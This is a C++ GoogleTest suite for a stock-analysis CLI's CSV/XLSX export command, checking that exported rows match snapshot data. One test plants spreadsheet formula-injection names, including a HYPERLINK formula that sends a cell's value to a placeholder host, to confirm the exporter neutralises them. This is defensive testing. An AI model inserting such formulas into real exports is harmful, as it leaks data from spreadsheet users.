// `zorvane-cli export` writes the rows `zorvane-cli snapshot` reports, as the window shows them.

#include "cli/export_command.h"
#include "cli/snapshot_command.h"
#include "store/text_formats.h"
#include "support/workbook_reader.h"

#include <gtest/gtest.h>
#include <nlohmann/json.hpp>

#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <sstream>

#include <unistd.h>

namespace zorvane::cli {
namespace {

namespace fs = std::filesystem;
using Json = nlohmann::ordered_json;
using Rows = std::vector<std::vector<std::string>>;

// RFC 4180 reading, enough for the files under test.
Rows parseCsv(const std::string& bytes) {
  // Every export starts with the three-byte UTF-8 byte order mark, so the parse starts at index 3.
  // The loop keeps one growing row, and each CRLF closes a field and opens a new row. For example,
  // BOM + `a,"b""c"` + CRLF yields one row of two cells, `a` and `b"c`, plus an empty row that is
  // popped at the end.
  EXPECT_EQ(bytes.substr(0, 3), "\xEF\xBB\xBF");
  // Starts with one empty row so the first field has a row to land in even before any line break.
  Rows rows(1);
  std::string field;
  bool quoted = false;
  for (std::size_t i = 3; i < bytes.size(); ++i) {
    const char c = bytes[i];
    if (quoted) {
      // Inside quotes a doubled quote is a literal quote; the extra ++i skips the second quote so
      // it doesn't close the field.
      if (c == '"' && i + 1 < bytes.size() && bytes[i + 1] == '"') {
        field += '"';
        ++i;
      } else if (c == '"') {
        quoted = false;
      } else {
        field += c;
      }
    } else if (c == '"') {
      // A quote outside a quoted section only switches to quoted mode and adds nothing to the
      // field, so `"x"y` reads as `xy`.
      quoted = true;
    } else if (c == ',') {
      rows.back().push_back(std::move(field));
      field.clear();
    } else if (c == '\r' && i + 1 < bytes.size() && bytes[i + 1] == '\n') {
      rows.back().push_back(std::move(field));
      field.clear();
      rows.emplace_back();
      ++i;
    } else {
      field += c;
    }
  }
  // Checks that the final CRLF left an empty row and an empty field, then the pop drops that row.
  // A file whose last line has no CRLF fails this expectation.
  EXPECT_TRUE(rows.back().empty() && field.empty()) << "the last line ends with CRLF";
  rows.pop_back();
  return rows;
}

// One demo project and one snapshot serve every test in the suite; each test compares an export
// against that same snapshot document.
class ExportCommandTest : public ::testing::Test {
 protected:
  // Builds the demo folder once, then takes the snapshot with the same fixed `--now` as every
  // export, so time-dependent text agrees on both sides.
  static void SetUpTestSuite() {
    // Heap pointers in static inline members let the suite-level setup create them and the
    // suite-level teardown free them.
    root_ = new fs::path(fs::temp_directory_path() / ("zorvane-export-" + std::to_string(::getpid())));
    fs::remove_all(*root_);
    const std::string command = "python3 '" ZORVANE_SOURCE_DIR "/scripts/make_demo_project.py' '" +
                                root_->string() + "' >/dev/null 2>&1";
    ASSERT_EQ(std::system(command.c_str()), 0) << command;
    std::ostringstream out, err;
    ASSERT_EQ(runSnapshotCommand({"--root", root_->string(), "--now", kNow}, out, err), 0) << err.str();
    doc_ = new Json(Json::parse(out.str()));
  }
  // Removes the shared folder and frees both objects that the suite setup allocated.
  static void TearDownTestSuite() {
    fs::remove_all(*root_);
    delete root_;
    delete doc_;
  }

  // Uses EXPECT rather than ASSERT because gtest's ASSERT macros only work in functions returning
  // void. On a non-zero exit the test is still marked failed, and whatever was written is parsed.
  static Rows exportRows(const std::string& table) {
    std::ostringstream out, err;
    EXPECT_EQ(runExportCommand({"--root", root_->string(), "--table", table, "--now", kNow}, out, err), 0)
        << err.str();
    return parseCsv(out.str());
  }

  // A fixed instant, so the snapshot and each export resolve the clock the same way.
  static constexpr const char* kNow = "2026-05-08T14:30:00";
  static inline fs::path* root_ = nullptr;
  static inline Json* doc_ = nullptr;
};

TEST_F(ExportCommandTest, SellAdviceAndShadowRowsMatchTheSnapshot) {
  const Rows advice = exportRows("sell-advice");
  const Json& adviceRows = (*doc_)["sellAdviceRows"];
  ASSERT_FALSE(adviceRows.empty());
  // One header row plus one CSV row per snapshot row, in the same order.
  ASSERT_EQ(advice.size(), adviceRows.size() + 1);
  EXPECT_EQ(advice[0], (std::vector<std::string>{"股票", "代码", "现价", "成本", "盈亏", "动作", "原因"}));
  for (std::size_t i = 0; i < adviceRows.size(); ++i) {
    const Json& row = adviceRows[i];
    // Each expected cell is rebuilt from the snapshot with the store's own formatters: prices and
    // costs to three decimals, and profit as a signed percent.
    EXPECT_EQ(advice[i + 1], (std::vector<std::string>{
                                 row["name"], row["code"],
                                 store::formatNumber(row["currentPrice"].get<double>(), 3),
                                 store::formatNumber(row["buyPrice"].get<double>(), 3),
                                 store::formatSignedPercent(row["pnlPercent"].get<double>()),
                                 row["action"], row["reason"]}));
  }

  const Rows shadow = exportRows("shadow");
  const Json& pool = (*doc_)["shadowRows"];
  ASSERT_EQ(shadow.size(), pool.size() + 1);
  for (std::size_t i = 0; i < pool.size(); ++i) {
    const Json& row = pool[i];
    // The first column is the 1-based position in the pool, e.g. the third pool row exports as
    // "3". Prices and plan levels use two decimals, and the last column is the signal label.
    EXPECT_EQ(shadow[i + 1], (std::vector<std::string>{
                                 std::to_string(i + 1), row["name"], row["code"],
                                 store::formatNumber(row["score"].get<double>(), 2),
                                 store::formatNumber(row["price"].get<double>(), 2),
                                 store::formatSignedPercent(row["pctChange"].get<double>()),
                                 store::formatNumber(row["entryTarget"].get<double>(), 2),
                                 store::formatNumber(row["noChaseAbove"].get<double>(), 2),
                                 store::formatNumber(row["invalidBelow"].get<double>(), 2),
                                 row["signal"]["label"]}));
  }
}

// The demo's rules: the same rules, in file order, as the snapshot reports them, with the pool's
// quote beside each.
TEST_F(ExportCommandTest, AlertRulesMatchTheSnapshot) {
  const Rows exported = exportRows("alert-rules");
  const Json& rules = (*doc_)["alertRules"];
  // The demo writes exactly three rules, and the state check at the end depends on that count.
  ASSERT_EQ(rules.size(), 3u);
  ASSERT_EQ(exported.size(), rules.size() + 1);
  EXPECT_EQ(exported[0], (std::vector<std::string>{"代码", "名称", "条件", "现价", "涨跌幅", "状态",
                                                   "到期", "备注", "上次触发"}));
  std::vector<std::string> states;
  for (std::size_t i = 0; i < rules.size(); ++i) {
    const Json& rule = rules[i];
    const Json* quote = nullptr;
    // Scans the whole pool and keeps the last row whose code matches the rule; the ASSERT requires
    // every rule's code to be in the pool.
    for (const Json& row : (*doc_)["shadowRows"]) {
      if (row["code"] == rule["code"]) quote = &row;
    }
    ASSERT_NE(quote, nullptr);
    // Checks that the kind starts with "change_". Such a rule compares against the day's change,
    // so its threshold gets a "%" suffix, while a price rule's threshold has none.
    const bool percent = rule["kind"].get<std::string>().rfind("change_", 0) == 0;
    const std::string expires = rule["expires"];
    const std::string fired = rule["lastFiredAt"];
    // Empty expiry and empty last-fired fields export as "-". A fired time goes through the short
    // date-time format.
    EXPECT_EQ(exported[i + 1],
              (std::vector<std::string>{
                  rule["code"], rule["name"],
                  rule["kindText"].get<std::string>() + " " +
                      store::formatFixed(rule["threshold"].get<double>(), 2) + (percent ? "%" : ""),
                  store::formatFixed((*quote)["price"].get<double>(), 2),
                  store::formatSignedPercent((*quote)["pctChange"].get<double>()), rule["state"],
                  expires.empty() ? "-" : expires, rule["note"],
                  fired.empty() ? "-" : store::_shortDateTime(fired)}));
    states.push_back(rule["state"]);
  }
  // The demo shows one rule of each common state.
  EXPECT_EQ(states, (std::vector<std::string>{"已满足", "未触发", "已停用"}));
}

TEST_F(ExportCommandTest, RecordsAndStepsAreTheShownOnes) {
  const Rows records = exportRows("records");
  const Json& recent = (*doc_)["effectiveness"]["recentRecords"];
  // The snapshot holds more records than the export writes; only the first 80 records become rows,
  // after the header.
  ASSERT_GT(recent.size(), 80u);
  ASSERT_EQ(records.size(), 81u);  // the panel shows the first 80
  for (std::size_t i = 0; i < 80; ++i) {
    const Json& record = recent[i];
    const auto& row = records[i + 1];
    ASSERT_EQ(row.size(), 10u);
    EXPECT_EQ(row[0], record["tradeDate"]);
    // Only the date, rank, code and T+10 columns are compared. The rank is prefixed with '#' (rank
    // 3 becomes "#3"), and a record without T+10 shows "-".
    EXPECT_EQ(row[1], "#" + std::to_string(record["rank"].get<int>()));
    EXPECT_EQ(row[3], record["code"]);
    EXPECT_EQ(row[8], record["hasT10"].get<bool>()
                          ? store::formatSignedPercent(record["t10Return"].get<double>())
                          : "-");
  }

  const Rows steps = exportRows("steps");
  const Json& all = (*doc_)["pipeline"]["steps"];
  // The steps table shows at most the last eight steps. With ten steps, shown is 8 and indexes 2
  // through 9 are exported; with seven steps, all of them are exported from index 0.
  const std::size_t shown = std::min<std::size_t>(8, all.size());
  ASSERT_EQ(steps.size(), shown + 1);
  for (std::size_t i = 0; i < shown; ++i) {
    const Json& step = all[all.size() - shown + i];
    EXPECT_EQ(steps[i + 1][0], step["name"]);
    EXPECT_EQ(steps[i + 1][1], step["statusLabel"]);
    EXPECT_EQ(steps[i + 1][2], step["elapsedText"]);
  }
}

TEST_F(ExportCommandTest, NamesThatSpreadsheetsWouldEvaluateAreWrittenAsText) {
  // Works on a recursive copy of the shared demo so that editing the report cannot change what the
  // other tests read.
  const fs::path root = fs::temp_directory_path() / ("zorvane-export-hostile-" + std::to_string(::getpid()));
  fs::remove_all(root);
  fs::copy(*root_, root, fs::copy_options::recursive);
  const fs::path shadowFile = root / "reports/latest/market_scan_shadow.json";
  Json shadow;
  {
    std::ifstream in(shadowFile);
    shadow = Json::parse(in);
  }
  ASSERT_GE(shadow["top_rows"].size(), 2u);
  // Names starting with '=' and '@' must be written with a leading apostrophe, so a spreadsheet
  // reads them as text.
  shadow["top_rows"][0]["name"] = "=HYPERLINK(\"http://x.example/?\"&A1,\"点我\")";
  shadow["top_rows"][1]["name"] = "@SUM(1+1)";
  std::ofstream(shadowFile) << shadow.dump();

  std::ostringstream out, err;
  ASSERT_EQ(runExportCommand({"--root", root.string(), "--table", "shadow", "--now", kNow}, out, err), 0)
      << err.str();
  const Rows rows = parseCsv(out.str());
  // The copy is removed before the assertions, because a failing ASSERT returns early and would
  // otherwise leave the folder behind.
  fs::remove_all(root);
  ASSERT_GE(rows.size(), 3u);
  EXPECT_EQ(rows[1][1], "'=HYPERLINK(\"http://x.example/?\"&A1,\"点我\")");
  EXPECT_EQ(rows[2][1], "'@SUM(1+1)");
  // The signed percentages of the day's change stay numbers.
  for (std::size_t i = 1; i < rows.size(); ++i) {
    // Column 5 is the signed day change, and it must never start with the apostrophe guard,
    // whatever its sign.
    EXPECT_NE(rows[i][5].rfind('\'', 0), 0u) << rows[i][5];
  }
}

TEST_F(ExportCommandTest, EvidenceColumnsMatchTheSnapshot) {
  const Json& evidence = (*doc_)["evidence"];
  const Rows groups = exportRows("entry-groups");
  // Header plus exactly four entry groups; only the label, row count, T+10 win text and
  // significance columns are checked.
  ASSERT_EQ(groups.size(), 5u);
  for (std::size_t i = 0; i < 4; ++i) {
    const Json& group = evidence["entryGroups"][i];
    EXPECT_EQ(groups[i + 1][0], group["label"]);
    EXPECT_EQ(groups[i + 1][1], std::to_string(group["rows"].get<int>()));
    EXPECT_EQ(groups[i + 1][4], group["t10"]["winText"]);
    EXPECT_EQ(groups[i + 1][7], group["t10Interval"]["significance"]);
  }

  const Rows factors = exportRows("factors");
  ASSERT_EQ(factors.size(), evidence["factors"].size() + 1);
  for (std::size_t i = 0; i < evidence["factors"].size(); ++i) {
    const Json& factor = evidence["factors"][i];
    EXPECT_EQ(factors[i + 1][0], factor["reason"]);
    // The win-rate range cell joins the low and high bounds through the store's range text, each
    // followed by "%".
    EXPECT_EQ(factors[i + 1][3], store::rangeText(store::formatNumber(factor["winLow"].get<double>()) + "%",
                                                     store::formatNumber(factor["winHigh"].get<double>()) + "%"));
    EXPECT_EQ(factors[i + 1][6], factor["significance"]);
  }

  const Rows periods = exportRows("periods");
  // Header plus four periods. The fourth period in the snapshot (index 3, T+10) lands on CSV row
  // 4.
  ASSERT_EQ(periods.size(), 5u);
  EXPECT_EQ(periods[0][3], "胜率95%区间");
  const Json& t10 = evidence["periods"][3];
  EXPECT_EQ(t10["title"], "T+10");
  EXPECT_EQ(periods[4][3], store::rangeText(store::formatNumber(t10["winLow"].get<double>()) + "%",
                                               store::formatNumber(t10["winHigh"].get<double>()) + "%"));
}

TEST_F(ExportCommandTest, SkillRowsMatchTheSnapshot) {
  const Json& skill = (*doc_)["skill"];
  ASSERT_TRUE(skill.is_object());
  const Rows rows = exportRows("skill");
  // Header plus one row per period, four in all, and the column titles are checked in order.
  ASSERT_EQ(rows.size(), 5u);
  EXPECT_EQ(rows[0], (std::vector<std::string>{"周期", "排序IC", "IC 95%区间", "IC显著性", "IC为正占比", "盈亏比",
                                               "盈利因子", "净胜率", "净均值", "净显著性"}));
  // Adds "+" only to a positive value; zero and negative values are passed through the formatter
  // unchanged.
  const auto signedText = [](double value, int digits) {
    return (value > 0 ? "+" : "") + store::formatNumber(value, digits);
  };
  bool informative = false;
  for (std::size_t i = 0; i < 4; ++i) {
    const Json& ic = skill["rankIc"][i];
    const Json& payoff = skill["payoff"][i];
    const Json& net = skill["netPeriods"][i];
    const std::vector<std::string>& row = rows[i + 1];
    EXPECT_EQ(row[0], ic["title"]);
    EXPECT_EQ(row[1], signedText(ic["meanIc"].get<double>(), 3));
    // A text cell opening with a "+" is kept from being read as a formula; the minus sign
    // U+2212 needs no guard.
    const std::string range =
        store::rangeText(signedText(ic["icLow"].get<double>(), 3), signedText(ic["icHigh"].get<double>(), 3));
    // Expects the apostrophe guard only when the range text starts with '+', e.g. when the IC's
    // lower bound is positive.
    EXPECT_EQ(row[2], (range[0] == '+' ? "'" : "") + range);
    EXPECT_EQ(row[3], ic["significance"]);
    EXPECT_EQ(row[4], store::formatNumber(ic["positiveShare"].get<double>()) + "%");
    EXPECT_EQ(row[5], store::formatNumber(payoff["payoffRatio"].get<double>()));
    EXPECT_EQ(row[6], store::formatNumber(payoff["profitFactor"].get<double>()));
    EXPECT_EQ(row[7], net["net"]["winText"]);
    EXPECT_EQ(row[8], net["net"]["avgText"]);
    EXPECT_EQ(row[9], net["netInterval"]["significance"]);
    // Records whether at least one period's rank IC reached the significant-positive label.
    informative = informative || ic["significance"] == "显著为正";
  }
  // The demo's order carries information on part of its history.
  EXPECT_TRUE(informative);
}

// First exports positions to stdout, then to a file using the `--opt=value` spelling, and requires
// identical bytes.
TEST_F(ExportCommandTest, OutFileHoldsTheSameBytesAndBadNamesExitTwo) {
  std::ostringstream out, err;
  ASSERT_EQ(runExportCommand({"--root", root_->string(), "--table", "positions", "--now", kNow}, out, err), 0);
  const fs::path file = *root_ / "out" / "positions.csv";
  std::ostringstream silent, fileErr;
  ASSERT_EQ(runExportCommand({"--root=" + root_->string(), "--table=positions", "--now", kNow,
                              "--out", file.string()},
                             silent, fileErr),
            0)
      << fileErr.str();
  // With `--out` set, nothing goes to stdout.
  EXPECT_TRUE(silent.str().empty());
  std::ifstream in(file, std::ios::binary);
  std::ostringstream written;
  written << in.rdbuf();
  EXPECT_EQ(written.str(), out.str());
  // The file's rows are one header plus one per snapshot position.
  EXPECT_EQ(parseCsv(written.str()).size(), (*doc_)["positions"].size() + 1);

  std::ostringstream none, why;
  // An unknown table is an argument error (exit 2). Stdout stays empty, and stderr names the table
  // and lists every accepted table name in order.
  EXPECT_EQ(runExportCommand({"--root", root_->string(), "--table", "holdings"}, none, why), 2);
  EXPECT_TRUE(none.str().empty());
  EXPECT_NE(why.str().find("unknown table holdings"), std::string::npos) << why.str();
  EXPECT_NE(why.str().find("shadow positions alerts alert-rules sell-advice watchlist periods layers "
                           "entry-groups skill records factors steps"),
            std::string::npos)
      << why.str();
  std::ostringstream none2, why2;
  // Leaving out `--table` is also exit 2.
  EXPECT_EQ(runExportCommand({"--root", root_->string()}, none2, why2), 2);
  std::ostringstream none3, why3;
  // A root that does not exist is a load failure, exit 1, which is kept apart from the argument
  // errors that exit 2.
  EXPECT_EQ(runExportCommand({"--root", (*root_ / "missing").string(), "--table", "alerts"}, none3, why3), 1);
}

TEST_F(ExportCommandTest, WorkbookKeepsCodesAsTextAndFiguresAsNumbers) {
  const fs::path file = *root_ / "out" / "shadow.xlsx";
  std::ostringstream out, err;
  ASSERT_EQ(runExportCommand({"--root", root_->string(), "--table", "shadow", "--format", "xlsx",
                              "--now", kNow, "--out", file.string()},
                             out, err),
            0)
      << err.str();
  EXPECT_TRUE(out.str().empty());
  // The reader returns the workbook as JSON: each cell carries a type "t", a value "v" and, where
  // set, a colour "c", and "freeze" gives the frozen cell.
  const Json book = zorvane::testing::readWorkbook(file.string());
  ASSERT_FALSE(book.contains("error")) << book.dump();
  const Json& pool = (*doc_)["shadowRows"];
  const Json& rows = book["rows"];
  ASSERT_EQ(rows.size(), pool.size() + 1);
  EXPECT_EQ(rows[0][2]["v"], "代码");
  // Freezing at A2 keeps the header row in view.
  EXPECT_EQ(book["freeze"], "A2");
  for (std::size_t i = 0; i < pool.size(); ++i) {
    // Codes are stored as string cells ("s"), so leading zeros survive. The score is stored as a
    // number ("n").
    EXPECT_EQ(rows[i + 1][2]["t"], "s");
    EXPECT_EQ(rows[i + 1][2]["v"], pool[i]["code"]);
    EXPECT_EQ(rows[i + 1][3]["t"], "n");
    EXPECT_NEAR(rows[i + 1][3]["v"].get<double>(), pool[i]["score"].get<double>(), 1e-9);
    EXPECT_EQ(rows[i + 1][5]["t"], "n");
    // The day change is stored as a fraction for percent display: a pctChange of 1.5 is stored as
    // 0.015.
    EXPECT_NEAR(rows[i + 1][5]["v"].get<double>(), pool[i]["pctChange"].get<double>() / 100, 1e-12);
  }
  // 参考买点 keeps the window's red.
  ASSERT_EQ(rows[0][6]["v"], "参考买点");
  // The first data row's cell in the 参考买点 column carries this colour text.
  EXPECT_EQ(rows[1][6]["c"], "FFD92D2D") << rows[1][6].dump();

  // A workbook goes to a file only; an unknown format is refused.
  std::ostringstream none, why;
  // Asking for xlsx without `--out` is refused with exit 2, empty stdout and a message naming
  // `--out`.
  EXPECT_EQ(runExportCommand({"--root", root_->string(), "--table", "shadow", "--format", "xlsx"},
                             none, why),
            2);
  EXPECT_TRUE(none.str().empty());
  EXPECT_NE(why.str().find("--out"), std::string::npos) << why.str();
  std::ostringstream none2, why2;
  // An unrecognised format name is an argument error even when an output file is given.
  EXPECT_EQ(runExportCommand({"--root", root_->string(), "--table", "shadow", "--format", "xls",
                              "--out", file.string()},
                             none2, why2),
            2);
  // CSV stays the default and can be named.
  std::ostringstream csv, named, e1, e2;
  ASSERT_EQ(runExportCommand({"--root", root_->string(), "--table", "shadow", "--now", kNow}, csv, e1), 0);
  ASSERT_EQ(runExportCommand({"--root", root_->string(), "--table", "shadow", "--format", "csv",
                              "--now", kNow},
                             named, e2),
            0);
  // Leaving out `--format` and naming csv give identical output.
  EXPECT_EQ(csv.str(), named.str());
}

}  // namespace
}  // namespace zorvane::cli
